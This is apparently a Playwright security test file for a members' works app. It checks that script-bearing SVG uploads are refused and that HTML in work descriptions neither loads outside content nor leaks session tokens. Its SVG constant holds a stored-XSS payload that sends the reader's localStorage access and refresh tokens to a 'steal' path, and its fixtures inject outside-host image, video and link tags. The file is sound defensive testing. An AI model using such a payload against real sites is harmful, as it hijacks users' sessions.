// What one member uploads and writes, as another member meets it: an SVG
// with a script never becomes a stored file, and a link to one opens nothing;
// a work's description loads nothing from outside, and its links open no
// window of the app's origin.
import type { Page } from 'playwright-core'
import type { WorksCreated } from '@/api/activity'
import type { PresignedUpload } from '@/api/file/records'
import type { Presigned } from '../mock-api/objects'
import { assert, waitRoute, waitText, type Ctx, type Scenario } from './lib'
import { png } from './pictures'

const READER = '13800138000'
const WRITER = '13912345678'
const ACTIVITY = 3113
const WORK = 'pages/home/SpecialActivities/Special/ContentWork/ContentWork'
const WEBVIEW = 'pages/webview/webview'
const OUTSIDE = 'http://outside.test'
/** where the script of the SVG would send what it found */
const STEAL = '/app-api/steal'

const SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("${STEAL}?a="+localStorage.accessToken+"&r="+localStorage.refreshToken)</script></svg>`

/** the stand-in's accepted work names its numeric id */
type MadeWork = WorksCreated & { id: number }

const on = (page: Page, route: string) => page.locator(`.vt-page[data-route="${route}"]`)

/** The writer's calls, with the writer's own session. */
async function writer(ctx: Ctx) {
  const { accessToken } = await ctx.mock.login(WRITER)
  const call = async <T = unknown>(method: string, path: string, body?: unknown) => {
    const res = await fetch(`${ctx.baseUrl}app-api${path}`, {
      method,
      headers: { Authorization: `Bearer ${accessToken}`, 'Content-Type': 'application/json' },
      body: body === undefined ? undefined : JSON.stringify(body),
    })
    return (await res.json()) as { code: number; msg: string; data: T }
  }
  const presign = (name: string, type?: string) => call<PresignedUpload & Presigned>('GET', `/infra/file/presigned-url?name=${name}&directory=app_uploads/20261228${type ? `&type=${encodeURIComponent(type)}` : ''}`)
  const put = (url: string, body: Buffer | string, type: string) => fetch(url, { method: 'PUT', body: typeof body === 'string' ? body : new Uint8Array(body), headers: { 'Content-Type': type } })
  /** A work of the activity with one picture and `content` as its description; its id. */
  async function work(title: string, content: string): Promise<number> {
    await call('POST', '/activity/sign/create', { signUpName: '赵小满', contactInformation: WRITER, signUpActivity: String(ACTIVITY), institution: '', remark: '' })
    const p = (await presign('chuanghua.png')).data
    assert((await put(p.uploadUrl, png(200, 60, 60), 'image/png')).status === 200, 'the picture is stored')
    const made = await call<MadeWork>('POST', '/activity/works/create', { activityId: ACTIVITY, typeId: '', worksTitle: title, content, img: [p.url.replace('//objects', '/objects')], cover: '', video: '' })
    assert(made.code === 0, `the work is made: ${JSON.stringify(made)}`)
    return made.data.id
  }
  return { call, presign, put, work }
}

/** What the reader's browser does that it must not: windows, loads of the outside host, and requests that carry the reader's tokens or go to the thief's path. */
async function watch(ctx: Ctx) {
  const popups: string[] = []
  const outside: string[] = []
  const sent: string[] = []
  ctx.context.on('page', (p) => popups.push(p.url()))
  ctx.context.on('request', (req) => sent.push(`${req.url()} ${req.postData() ?? ''}`))
  await ctx.context.route(`${OUTSIDE}/**`, (r) => {
    outside.push(r.request().url())
    void r.fulfill({ status: 200, contentType: 'text/html', body: '<p>外站</p>' })
  })
  /** the requests since the page opened that carry the reader's stored tokens, or go where the script would send them */
  async function leaks(): Promise<string[]> {
    const stored = await ctx.page.evaluate(() => [localStorage.getItem('accessToken'), localStorage.getItem('refreshToken')])
    const tokens = stored.map((t) => (t ? (JSON.parse(t) as unknown) : '')).filter((t): t is string => typeof t === 'string' && t.length > 8)
    assert(tokens.length === 2, 'the reader holds a session')
    return sent.filter((r) => r.includes(STEAL) || tokens.some((t) => r.includes(t)))
  }
  return { popups, outside, leaks }
}

export const scenarios: Scenario[] = [
  {
    name: 'an SVG with a script is never stored, and a member who taps the link to it gets no window and sends no token',
    async run(ctx) {
      const { page, openWithSession, pageErrors } = ctx
      const w = await writer(ctx)

      // the store signs no SVG, and takes none through an address signed for a picture
      const refused = await w.presign('poc.svg')
      assert(refused.code === 400 && refused.msg.includes('PNG'), `no address for an SVG: ${JSON.stringify(refused)}`)
      const signed = (await w.presign('poc.svg', 'image/png')).data
      for (const type of ['image/svg+xml', 'image/png']) {
        const res = await w.put(signed.uploadUrl, SVG, type)
        assert(res.status === 400 && res.headers.get('content-security-policy') === 'sandbox', `an SVG declared ${type} is refused: ${res.status}`)
      }
      const svgAddress = String(signed.url).replace('//objects', '/objects')
      const id = await w.work('窗花', `我家的窗花 <a href="${svgAddress}">点击查看高清原图</a>`)
      const stored = await fetch(svgAddress)
      assert(stored.status === 404 && stored.headers.get('content-security-policy') === 'sandbox', `nothing is served there: ${stored.status}`)

      const seen = await watch(ctx)
      await openWithSession(READER, `#/${WORK}?workId=${id}`)
      await waitRoute(page, WORK)
      await waitText(page, '我家的窗花')
      await on(page, WORK).getByText('点击查看高清原图').click()
      await page.waitForTimeout(800)
      assert(seen.popups.length === 0, `no window opens: ${seen.popups.join(', ')}`)
      const leaks = await seen.leaks()
      assert(leaks.length === 0, `no request carries the reader's tokens: ${leaks.join(', ')}`)
      assert((await page.evaluate(() => location.hash)).startsWith(`#/${WORK}`), 'the reader stays on the work')
      assert(pageErrors.length === 0, pageErrors.join('; '))
    },
  },
  {
    name: 'a work whose description carries a picture and links of other hosts loads nothing from them; its links open no window of the app\'s origin',
    async run(ctx) {
      const { page, openWithSession, pageErrors, shot } = ctx
      const w = await writer(ctx)
      const own = `${ctx.baseUrl}objects/app_uploads/20261228/ab12_poc.svg`
      const id = await w.work(
        '剪纸小鸟',
        `<b>粗</b><img src="${OUTSIDE}/pixel.png">&lt;img src=&quot;${OUTSIDE}/escaped.png&quot;&gt;<video src="${OUTSIDE}/clip.mp4"></video>` +
          `<p><a href="${OUTSIDE}/page">去外站看看</a> <a href="${own}">本站的原图</a></p>`,
      )

      const seen = await watch(ctx)
      await openWithSession(READER, `#/${WORK}?workId=${id}`)
      await waitRoute(page, WORK)
      const work = on(page, WORK)
      await work.locator('.vt-rich b', { hasText: '粗' }).waitFor()
      await page.waitForTimeout(800)
      assert((await work.locator('.vt-rich img').count()) === 0 && (await work.locator('video').count()) === 0, 'no outside picture or player is drawn')
      assert(seen.outside.length === 0, `nothing is loaded from outside: ${seen.outside.join(', ')}`)
      await shot('work-member-text')

      // a link of the app's own origin leads nowhere
      await work.getByText('本站的原图').click()
      await page.waitForTimeout(500)
      assert((await page.evaluate(() => location.hash)).startsWith(`#/${WORK}`), 'the own-origin link opens nothing')

      // an outside link opens in the web view, which names its host
      await work.getByText('去外站看看').click()
      await waitRoute(page, WEBVIEW)
      const bar = on(page, WEBVIEW).locator('.my-title')
      await bar.locator('.my-title-sub').waitFor()
      assert((await bar.locator('.my-title-sub').innerText()) === 'outside.test', `the host is shown: ${await bar.innerText()}`)
      assert(seen.popups.length === 0, `no window opens: ${seen.popups.join(', ')}`)
      const leaks = await seen.leaks()
      assert(leaks.length === 0, `no request carries the reader's tokens: ${leaks.join(', ')}`)
      assert(pageErrors.length === 0, pageErrors.join('; '))
    },
  },
]
